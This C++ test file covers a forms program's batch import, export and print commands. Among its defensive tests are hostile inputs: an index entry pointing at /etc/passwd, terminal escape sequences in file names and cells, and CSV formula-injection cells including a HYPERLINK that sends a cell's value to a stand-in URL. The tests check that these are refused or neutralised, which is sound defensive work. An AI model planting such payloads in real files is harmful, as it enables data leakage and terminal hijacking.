// The batch commands in-process: values typed into fields as the editors
// take keys, and the failure paths that need the file layer's faults.
#include <gtest/gtest.h>

#include <cerrno>
#include <cstdio>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <map>
#include <string>
#include <vector>

#include "batch/batch_commands.h"
#include "batch/export_command.h"
#include "batch/import_command.h"
#include "batch/print_command.h"
#include "entry/get_field.h"
#include "forms/merge.h"
#include "formula/formula.h"
#include "platform/pc.h"
#include "platform/safe_text.h"
#include "prompts/prompt_record.h"
#include "responses/import_record.h"
#include "responses/response_index.h"
#include "screen/video_stats.h"
#include "session/answer_fields.h"
#include "session/answer_values.h"
#include "session/file_names.h"
#include "session/session_reset.h"
#include "session/start_up.h"
#include "support/fault_sweep.h"
#include "support/files.h"
#include "support/headless.h"

namespace {

namespace fs = std::filesystem;

// The tax example copied into a scratch directory, and a batch session on
// it as the command line would start one.
class BatchSession : public ::testing::Test {
 protected:
  void SetUp() override {
    test::StartHeadless();
    session::ResetSessionSubsystems();
    ASSERT_TRUE(scratch_.Make("vorn_batch"));
    ASSERT_TRUE(scratch_.Enter());
    for (const char* name : {"TAX.PRO", "TAX.FRM", "TAX.CTL", "TAX.ndx", "SMITH.RSP", "PUBLIC.RSP"})
      fs::copy_file(fs::path(VORN_SOURCE_DIR) / "examples/tax" / name, name);
    session::DeriveFileNames("TAX", nullptr);
    line_.promptFile = "TAX";
    line_.printerGiven = true;
    line_.printer = "printed.prn";
    std::string message;
    ASSERT_TRUE(session::StartSession(line_, message)) << message;
  }
  void TearDown() override { session::ResetSessionSubsystems(); }
  static entry::GetField& Field(int letter, int number) {
    return *session::FieldOfPrompt(prompts::FindField(letter, number - 1));
  }

  session::CommandLine line_;
  test::ScratchDir scratch_;
};

TEST_F(BatchSession, ValuesAreTypedAsTheEditorsTakeKeys) {
  struct Case {
    int letter;  // 0 for A ...
    int number;
    const char* value;
    const char* buffer;  // nullptr: refused
  };
  const Case cases[] = {
      {0, 1, "Ada", "Ada                           "},
      {0, 3, "y", "Y"},                      // upper-cased under X
      {0, 2, "111-22-3333", "111-22-3333"},  // every position given
      {0, 2, "111223333", "111-22-3333"},    // only the places typed
      {0, 2, "", "   -  -    "},             // empty: the literals only
      {0, 2, "1112233334", nullptr},         // one digit too many
      {0, 2, "111-22-333x", nullptr},        // a letter under 9
      {1, 1, "41250.75", "    41250.75"},    // numbers aligned
      {1, 1, "7", "        7.00"},
      {1, 1, ".5", "        0.50"},
      {1, 1, "", "        0.00"},
      {1, 1, "1234567890", nullptr},   // 10 digits for 9 places
      {1, 1, "1.234", nullptr},        // 3 decimals for 2
      {1, 1, "1,200", nullptr},        // not a number
      {2, 1, "12.5", nullptr},         // C1 takes no decimals
      {2, 5, "02/29/24", "02/29/24"},  // a leap day
      {2, 5, "022924", "02/29/24"},
      {2, 5, "02/29/23", nullptr},  // the date check refuses it
      {2, 5, "04/31/26", nullptr},  // and the 31st of every month of 30 days
      {2, 5, "06/31/26", nullptr},
      {2, 5, "09/31/26", nullptr},
      {2, 5, "11/31/26", nullptr},
      {2, 5, "11/30/26", "11/30/26"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(std::string(1, static_cast<char>('A' + c.letter)) + std::to_string(c.number) +
                 " <- " + c.value);
    entry::GetField& field = Field(c.letter, c.number);
    std::string reason;
    const bool typed = session::TypeAnswer(field, c.value, reason);
    EXPECT_EQ(typed, c.buffer != nullptr) << reason;
    if (c.buffer != nullptr) {
      EXPECT_EQ(std::string(field.buffer), c.buffer);
    } else {
      EXPECT_FALSE(reason.empty());
    }
  }
}

// Whatever an answer holds, the value export writes for it types back into
// the same bytes: partly filled pictured answers too, which export writes
// without their trailing blanks.
TEST_F(BatchSession, ExportedValuesTypeBackIntoTheSameAnswer) {
  struct Case {
    int letter;
    int number;
    const char* buffer;
  };
  const Case cases[] = {
      {0, 2, "12 -  -    "},  // an SSN begun
      {0, 2, "   -4 -    "},  // an SSN with a digit in the middle only
      {0, 2, "111-22-333 "}, {0, 1, "  Ada                         "},  // leading blanks kept
      {0, 8, "123  "},                                                  // a ZIP code begun
      {2, 5, "02/29/24"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.buffer);
    prompts::PromptRecord& prompt = *prompts::FindField(c.letter, c.number - 1);
    std::snprintf(prompt.textValue, sizeof prompt.textValue, "%s", c.buffer);
    const std::string exported = session::AnswerText(prompt);
    std::string reason;
    EXPECT_TRUE(session::TypeAnswer(*session::FieldOfPrompt(&prompt), exported, reason))
        << exported << ": " << reason;
    EXPECT_EQ(std::string(session::FieldOfPrompt(&prompt)->buffer), c.buffer) << exported;
  }
}

// A value is quoted in messages at most a few dozen characters long.
TEST_F(BatchSession, LongValuesAreQuotedShort) {
  std::string reason;
  EXPECT_FALSE(session::TypeAnswer(Field(0, 2), std::string(4000, '7'), reason));
  EXPECT_LT(reason.size(), 200u) << reason;
  EXPECT_NE(reason.find("\"" + std::string(session::kMostQuotedChars, '7') + "...\""),
            std::string::npos)
      << reason;
  EXPECT_EQ(session::ShortenedText("\xC3\xA9" + std::string(50, 'x')),
            "\xC3\xA9" + std::string(session::kMostQuotedChars - 1, 'x') + "...");
  EXPECT_EQ(session::ShortenedText("short"), "short");
}

// A value that stops before the last place of a digits-only picture is
// what a spreadsheet leaves of one whose leading zeros it took off: refused,
// or with --zero-fill given its zeros back.
TEST_F(BatchSession, LeadingZerosLostOnTheWayAreRefusedOrPutBack) {
  struct Case {
    int letter;
    int number;
    const char* value;
    bool zeroFill;
    const char* buffer;  // nullptr: refused
  };
  const Case cases[] = {
      {0, 8, "1001", false, nullptr},  // A8, a ZIP code
      {0, 8, "1001", true, "01001"},
      {0, 8, "01001", false, "01001"},
      {0, 8, "", false, "     "},          // empty is no lost zero
      {0, 8, "10 01", false, "10 01"},     // a blank inside leaves its place empty, as typed
      {0, 2, "11223333", false, nullptr},  // A2, a social security number
      {0, 2, "12 -  -", false, nullptr},
      {0, 2, "111-22-333 ", false, "111-22-333 "},  // the last place given, as a blank
      {0, 2, "11223333", true, "011-22-3333"},
      {2, 5, "41026", false, nullptr},  // C5, a date: the zero is back before the date check
      {2, 5, "41026", true, "04/10/26"},
      {2, 5, "13245", true, nullptr},  // 01/32/45: the date check still judges it
      {0, 1, "1001", false, "1001                          "},  // not a picture of digits
      {1, 1, "7", true, "        7.00"},                        // numbers are right-aligned anyway
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(std::string(1, static_cast<char>('A' + c.letter)) + std::to_string(c.number) +
                 " <- " + c.value + (c.zeroFill ? " --zero-fill" : ""));
    entry::GetField& field = Field(c.letter, c.number);
    std::string reason;
    EXPECT_EQ(session::TypeAnswer(field, c.value, reason, c.zeroFill), c.buffer != nullptr)
        << reason;
    if (c.buffer != nullptr) {
      EXPECT_EQ(std::string(field.buffer), c.buffer);
    } else if (!c.zeroFill) {
      EXPECT_NE(reason.find("leading zeros were probably lost"), std::string::npos) << reason;
      EXPECT_NE(reason.find("--zero-fill"), std::string::npos) << reason;
    }
  }
}

// A formula's value is exported as the printed form shows it: the error
// value, a number of 309 digits, as its slot full of stars.
TEST_F(BatchSession, FormulaValuesAreExportedAsTheyArePrinted) {
  prompts::PromptRecord& formula = *prompts::FindField(1, 3);  // B4, =B1:B3
  ASSERT_GT(formula.width, 0);
  for (const double value : {52125.5, -345.08, 0.0, formula::kErrorValue, -formula::kErrorValue}) {
    SCOPED_TRACE(value);
    formula.numberValue = value;
    std::string printed = forms::FormatSlotValue(formula);
    while (!printed.empty() && printed.back() == ' ') printed.pop_back();
    EXPECT_EQ(session::FormulaText(formula), printed);
  }
  formula.numberValue = formula::kErrorValue;
  EXPECT_EQ(session::FormulaText(formula), std::string(formula.width, '*'));
}

// A refused value is quoted in the CSV's own UTF-8, not in the field's CP437
// bytes, which a UTF-8 terminal shows as a broken character.
TEST_F(BatchSession, RefusedValuesAreQuotedInUtf8) {
  std::string reason;
  EXPECT_FALSE(session::TypeAnswer(Field(0, 1), "Zo\x89", reason));  // ë, without --accents
  EXPECT_NE(reason.find("\"Zo\xC3\xAB\""), std::string::npos) << reason;
  EXPECT_EQ(reason.find('\x89'), std::string::npos) << reason;
  EXPECT_NE(reason.find("need --accents"), std::string::npos) << reason;
}

TEST_F(BatchSession, PrintPassesOverASetThatCannotBeReadAndSaysSo) {
  // The index's look at SMITH.RSP succeeds; the read for printing fails.
  platform::InjectFileFault(platform::FileOp::Open, EIO, "SMITH.RSP", 1);
  testing::internal::CaptureStderr();
  EXPECT_EQ(batch::RunPrintCommand(line_), batch::kBatchPartly);
  const std::string err = testing::internal::GetCapturedStderr();
  EXPECT_NE(err.find("SMITH.RSP"), std::string::npos) << err;
  const std::string printed = test::ReadFile("printed.prn");
  EXPECT_NE(printed.find("John Q Public"), std::string::npos);
  EXPECT_EQ(printed.find("Mary A Smith"), std::string::npos);
}

// Print and export pass over a set they cannot take and say so, each one,
// with the status that says something was left out.
TEST_F(BatchSession, PrintAndExportTellEverySetTheyPassOver) {
  const std::string smith = test::ReadFile("SMITH.RSP");
  const std::string index = test::ReadFile("TAX.ndx");
  responses::IndexEntry elsewhere{};
  std::strcpy(elsewhere.fileName, "/etc/passwd");
  struct Case {
    const char* what;
    const char* told;  // in what standard error says
    bool smithLeftOut;
  };
  const Case cases[] = {
      {"empty", "SMITH.RSP is empty", true},
      {"unreadable", "SMITH.RSP", true},
      {"elsewhere", "/etc/passwd, which is not a file of this directory", false},
  };
  line_.exportFile = "out.csv";
  for (const bool print : {true, false}) {
    for (const Case& c : cases) {
      SCOPED_TRACE(std::string(print ? "print, " : "export, ") + c.what);
      const std::string what = c.what;
      if (what == "empty") test::WriteFile("SMITH.RSP", "");
      if (what == "unreadable") {
        // The index's look at the file, then the read.
        platform::InjectFileFault(platform::FileOp::Open, EIO, "SMITH.RSP");
        platform::InjectFileFault(platform::FileOp::Open, EIO, "SMITH.RSP");
      }
      if (what == "elsewhere")
        test::WriteFile("TAX.ndx", index + std::string(reinterpret_cast<const char*>(&elsewhere),
                                                       sizeof elsewhere));
      std::remove("printed.prn");
      testing::internal::CaptureStderr();
      EXPECT_EQ(print ? batch::RunPrintCommand(line_) : batch::RunExportCommand(line_),
                batch::kBatchPartly);
      const std::string err = testing::internal::GetCapturedStderr();
      EXPECT_NE(err.find(c.told), std::string::npos) << err;
      EXPECT_FALSE(platform::FileFaultPending());
      const std::string out = test::ReadFile(print ? "printed.prn" : "out.csv");
      EXPECT_NE(out.find("John Q Public"), std::string::npos);
      EXPECT_EQ(out.find("Mary A Smith") == std::string::npos, c.smithLeftOut);
      EXPECT_EQ(out.find("root"), std::string::npos);
      test::WriteFile("SMITH.RSP", smith);
      test::WriteFile("TAX.ndx", index);
    }
  }
}

TEST_F(BatchSession, ExportThatCannotWriteLeavesNoFile) {
  for (const char* format : {"csv", "json", "xlsx"}) {
    SCOPED_TRACE(format);
    line_.format = format;
    line_.exportFile = std::string("out.") + format;
    platform::InjectFileFault(platform::FileOp::Rename, ENOSPC);
    testing::internal::CaptureStderr();
    EXPECT_EQ(batch::RunExportCommand(line_), batch::kBatchFailed);
    EXPECT_NE(testing::internal::GetCapturedStderr().find(line_.exportFile), std::string::npos);
    EXPECT_FALSE(fs::exists(line_.exportFile));
    EXPECT_FALSE(platform::FileFaultPending());
  }
  // Without a fault the workbook is written: a zip archive.
  EXPECT_EQ(batch::RunExportCommand(line_), batch::kBatchDone);
  EXPECT_EQ(test::ReadFile("out.xlsx").substr(0, 4), std::string("PK\x03\x04"));
}

// Without a name column the rows are named from the pattern, the first row
// after the header as ROW0001.RSP. A title may have the 40 characters of the
// Save dialog's field and no more: one longer is refused, and nothing is
// written.
TEST_F(BatchSession, ImportNamesRowsFromOneAndTakesTitlesOfForty) {
  const std::string forty = std::string(39, 't') + "X";
  std::ofstream("long.csv") << "title,A1\nShort,First\n" << forty << "Y,Second\n";
  line_.importFile = "long.csv";
  testing::internal::CaptureStderr();
  EXPECT_EQ(batch::RunImportCommand(line_), batch::kBatchFailed);
  const std::string err = testing::internal::GetCapturedStderr();
  EXPECT_NE(err.find("long.csv:3:1: error: the title is longer than 40 characters"),
            std::string::npos)
      << err;
  EXPECT_FALSE(fs::exists("ROW0001.RSP"));

  std::ofstream("rows.csv") << "title,A1\n" << forty << ",First\nSecond,Second\n";
  line_.importFile = "rows.csv";
  testing::internal::CaptureStderr();
  EXPECT_EQ(batch::RunImportCommand(line_), batch::kBatchDone);
  EXPECT_EQ(testing::internal::GetCapturedStderr(), "");
  EXPECT_FALSE(fs::exists("ROW0000.RSP"));
  EXPECT_FALSE(fs::exists("ROW0003.RSP"));
  EXPECT_EQ(test::ReadFile("ROW0001.RSP").substr(0, 47), forty + "\r\nFirst");
  EXPECT_EQ(test::ReadFile("ROW0002.RSP").substr(0, 48),
            "Second" + std::string(34, ' ') + "\r\nSecond");
  // And the index lists it under that title.
  const std::string index = test::ReadFile("TAX.ndx");
  std::string listed;
  for (size_t at = 0; at + responses::kIndexRecordSize <= index.size();
       at += responses::kIndexRecordSize) {
    responses::IndexEntry entry{};
    std::memcpy(&entry, index.data() + at, sizeof entry);
    if (std::strncmp(entry.fileName, "ROW0001.RSP", sizeof entry.fileName) == 0)
      listed.assign(entry.title, strnlen(entry.title, sizeof entry.title));
  }
  EXPECT_EQ(listed, forty);
}

// A failure in the middle of an import takes back every file it wrote: new
// ones are removed, replaced ones get their old bytes, the index stays.
TEST_F(BatchSession, ImportThatFailsTakesBackWhatItWrote) {
  std::ofstream("rows.csv") << "name,title,A1\nNEW.RSP,New,Someone\nSMITH.RSP,Smith,Other\n"
                               "LAST.RSP,Last,Third\n";
  const std::string smith = test::ReadFile("SMITH.RSP");
  const std::string index = test::ReadFile("TAX.ndx");
  line_.importFile = "rows.csv";
  line_.replace = true;
  struct Fault {
    platform::FileOp op;
    const char* name;
  };
  const Fault faults[] = {
      {platform::FileOp::Create, "LAST.RSP"},  // the third response file
      {platform::FileOp::Rename, "TAX.ndx"},   // the index, after every file
  };
  for (const Fault& f : faults) {
    SCOPED_TRACE(f.name);
    platform::InjectFileFault(f.op, ENOSPC, f.name);
    testing::internal::CaptureStderr();
    EXPECT_EQ(batch::RunImportCommand(line_), batch::kBatchFailed);
    const std::string err = testing::internal::GetCapturedStderr();
    EXPECT_NE(err.find(f.name), std::string::npos) << err;
    EXPECT_FALSE(platform::FileFaultPending());
    EXPECT_FALSE(fs::exists("NEW.RSP"));
    EXPECT_FALSE(fs::exists("LAST.RSP"));
    EXPECT_EQ(test::ReadFile("SMITH.RSP"), smith);
    EXPECT_EQ(test::ReadFile("TAX.ndx"), index);
  }
  // Without a fault the same file goes in whole.
  EXPECT_EQ(batch::RunImportCommand(line_), batch::kBatchDone);
  EXPECT_TRUE(fs::exists("NEW.RSP"));
  EXPECT_NE(test::ReadFile("SMITH.RSP"), smith);
  EXPECT_EQ(test::ReadFile("TAX.ndx").size(), 4 * responses::kIndexRecordSize);
}

// The same import with each of its file operations failing in turn: the
// import goes in whole or not at all and says why not; what a failure
// leaves to clear up (the record of its files, an old file kept aside) the
// next start clears, to the files before or after it.
TEST_F(BatchSession, ImportGoesInWholeOrNotAtAllWhateverFails) {
  std::ofstream("rows.csv") << "name,title,A1\nNEW.RSP,New,Someone\nSMITH.RSP,Smith,Other\n";
  line_.importFile = "rows.csv";
  line_.replace = true;
  const auto files = [] { return test::FilesIn(".", "TAX.ndx", responses::kIndexRecordSize); };
  const auto before = files();
  const auto restore = [&] {
    for (const auto& e : fs::directory_iterator("."))
      if (e.path().extension() != ".lock") fs::remove(e.path());
    for (const auto& [name, bytes] : before) test::WriteFile(name, bytes);
    responses::ResetResponseIndex();
  };
  testing::internal::CaptureStderr();
  ASSERT_EQ(batch::RunImportCommand(line_), batch::kBatchDone);
  testing::internal::GetCapturedStderr();
  const auto after = files();
  ASSERT_NE(after, before);

  int status = 0;
  std::string err;
  const test::SweepReport report = test::SweepFileFaults(
      [&] {
        restore();
        testing::internal::CaptureStderr();
        status = batch::RunImportCommand(line_);
        err = testing::internal::GetCapturedStderr();
      },
      [&](const test::FaultPoint& at) {
        // What is left to clear up, the next start clears.
        std::string note;
        responses::FinishInterruptedImport("TAX.ndx", note);
        if (status == batch::kBatchDone) {
          EXPECT_EQ(files(), after);
        } else {
          EXPECT_TRUE(at.hit) << "failed with no fault: " << err;
          EXPECT_EQ(status, batch::kBatchFailed);
          EXPECT_EQ(files(), before);
          EXPECT_NE(err.find("No space left on device"), std::string::npos) << err;
        }
      });
  for (const platform::FileOp op :
       {platform::FileOp::Open, platform::FileOp::Create, platform::FileOp::Write,
        platform::FileOp::Rename, platform::FileOp::Lock})
    EXPECT_TRUE(report.Reached(op)) << static_cast<int>(op);
}

// An output name is written as given: NOTES.CSV is not notes.csv.
TEST_F(BatchSession, ExportWritesTheNameAsGiven) {
  test::WriteFile("notes.csv", "my notes");
  line_.exportFile = "NOTES.CSV";
  EXPECT_EQ(batch::RunExportCommand(line_), batch::kBatchDone);
  EXPECT_EQ(test::ReadFile("notes.csv"), "my notes");
  EXPECT_EQ(test::ReadFile("NOTES.CSV").substr(0, 20), "name,title,date,time");
}

// Every line as a terminal may be given it: valid UTF-8 without control
// characters.
bool TerminalSafe(const std::string& text) {
  std::string lines = text;
  std::erase(lines, '\r');
  for (size_t at = 0; at <= lines.size();) {
    size_t end = lines.find('\n', at);
    if (end == std::string::npos) end = lines.size();
    const std::string line = lines.substr(at, end - at);
    if (platform::SafeForTerminal(line) != line) return false;
    at = end + 1;
  }
  return true;
}

// Names, cells and index fields of hostile files reach the terminal only as
// \xHH: no control character and no byte that is not UTF-8, in messages and
// in the CSV.
TEST_F(BatchSession, HostileBytesReachNoTerminal) {
  std::ofstream("evil.csv") << "name,\x1b]0;owned\x07,A1\xff\nX.RSP,a,b\n";
  testing::internal::CaptureStderr();
  line_.importFile = "evil.csv";
  EXPECT_EQ(batch::RunImportCommand(line_), batch::kBatchFailed);
  std::string err = testing::internal::GetCapturedStderr();
  EXPECT_NE(err.find("\"\\x1b]0;owned\\x07\" is neither"), std::string::npos) << err;
  EXPECT_NE(err.find("\"A1\\xff\" is neither"), std::string::npos) << err;
  EXPECT_TRUE(TerminalSafe(err)) << err;

  // An index record with control bytes in its name, date and time.
  responses::IndexEntry odd{};
  std::strcpy(odd.fileName, "ODD\x1b[2J");
  std::strcpy(odd.date, "\x1b[31m\x9b");
  std::strcpy(odd.time, "\x07\x08");
  std::strcpy(odd.title, "Odd");
  std::ofstream("ODD\x1b[2J") << "Odd\r\nOdd Person\r\n";
  std::ofstream("TAX.ndx", std::ios::app).write(reinterpret_cast<const char*>(&odd), sizeof odd);
  std::ofstream("EMPTY\x9b") << "T";
  responses::IndexEntry empty = odd;
  std::strcpy(empty.fileName, "EMPTY\x9b");
  std::ofstream("TAX.ndx", std::ios::app)
      .write(reinterpret_cast<const char*>(&empty), sizeof empty);
  line_.exportFile = "out.csv";
  testing::internal::CaptureStderr();
  EXPECT_EQ(batch::RunExportCommand(line_), batch::kBatchPartly);
  err = testing::internal::GetCapturedStderr();
  EXPECT_EQ(err, "vornforms: EMPTY\\x9b is empty: it is left out\n");
  const std::string csv = test::ReadFile("out.csv");
  EXPECT_TRUE(TerminalSafe(csv));
  EXPECT_NE(csv.find("ODD\xE2\x86\x90[2J,Odd,\xE2\x86\x90[31m\xC2\xA2,\xE2\x80\xA2\xE2\x97\x98,"),
            std::string::npos)
      << csv;
}

// Answers a spreadsheet would run go out with a ' before them and come back
// without it: export then import gives the same response files byte for
// byte. --formulas=keep writes them as they are.
TEST_F(BatchSession, FormulaCellsAreGuardedOnExportAndGivenBackOnImport) {
  std::ofstream("rows.csv") << "name,title,A1,A6\n"
                               "F1.RSP,=cmd,\"=HYPERLINK(\"\"http://x/\"\"&A2)\",@SUM(B1)\n"
                               "F2.RSP,-t,''=mine,-12\n";  // the user's own ', written as ''
  line_.importFile = "rows.csv";
  ASSERT_EQ(batch::RunImportCommand(line_), batch::kBatchDone);
  const std::string f1 = test::ReadFile("F1.RSP");
  const std::string f2 = test::ReadFile("F2.RSP");
  EXPECT_NE(f2.find("\r\n'=mine "), std::string::npos);
  line_.exportFile = "out.csv";
  line_.setNames = {"F1.RSP", "F2.RSP"};
  ASSERT_EQ(batch::RunExportCommand(line_), batch::kBatchDone);
  const std::string csv = test::ReadFile("out.csv");
  EXPECT_NE(csv.find("F1.RSP,'=cmd,"), std::string::npos) << csv;
  EXPECT_NE(csv.find(",\"'=HYPERLINK(\"\"http://x/\"\"&A2)\","), std::string::npos) << csv;
  EXPECT_NE(csv.find(",'@SUM(B1),"), std::string::npos) << csv;
  EXPECT_NE(csv.find("F2.RSP,'-t,"), std::string::npos) << csv;
  EXPECT_NE(csv.find(",''=mine,"), std::string::npos) << csv;
  EXPECT_NE(csv.find(",-12,"), std::string::npos) << csv;

  fs::remove("F1.RSP");
  fs::remove("F2.RSP");
  line_.importFile = "out.csv";
  ASSERT_EQ(batch::RunImportCommand(line_), batch::kBatchDone);
  EXPECT_EQ(test::ReadFile("F1.RSP"), f1);
  EXPECT_EQ(test::ReadFile("F2.RSP"), f2);

  line_.formulas = "keep";
  ASSERT_EQ(batch::RunExportCommand(line_), batch::kBatchDone);
  EXPECT_NE(test::ReadFile("out.csv").find("F1.RSP,=cmd,"), std::string::npos);
}

// A file of a spreadsheet that writes decimal commas, its values separated
// by semicolons: the numbers' commas are their points. Typed where nobody
// looks, the answers write not one cell of the screen.
TEST_F(BatchSession, SemicolonFilesTakeDecimalCommasAndNoCellIsWritten) {
  std::ofstream("rows.csv") << "name;A1;B1;B2;A2\n"
                               "DC.RSP;Ann, Lee;41250,75;12.5;078 05 1120\n";
  line_.importFile = "rows.csv";
  const unsigned long cells = screen::VideoCellsWritten();
  ASSERT_EQ(batch::RunImportCommand(line_), batch::kBatchDone);
  EXPECT_EQ(screen::VideoCellsWritten(), cells);
  const std::string set = test::ReadFile("DC.RSP");
  for (const char* line :
       {"\r\nAnn, Lee ", "\r\n    41250.75\r\n", "\r\n       12.50\r\n", "\r\n078-05-1120\r\n"}) {
    EXPECT_NE(set.find(line), std::string::npos) << line << " in\n" << set;
  }
}

// A response file is read only as far as its answers: one that says it is
// 64 GiB (sparse, no disk space) is exported and printed at once.
TEST_F(BatchSession, AHugeSparseResponseFileIsReadOnlyAsFarAsItsAnswers) {
  fs::resize_file("SMITH.RSP", 64ull << 30);
  line_.exportFile = "out.csv";
  EXPECT_EQ(batch::RunExportCommand(line_), batch::kBatchDone);
  EXPECT_NE(test::ReadFile("out.csv").find("SMITH.RSP,\"Mary Smith, single filer\""),
            std::string::npos);
  EXPECT_EQ(batch::RunPrintCommand(line_), batch::kBatchDone);
  EXPECT_NE(test::ReadFile("printed.prn").find("Mary A Smith"), std::string::npos);
}

}  // namespace
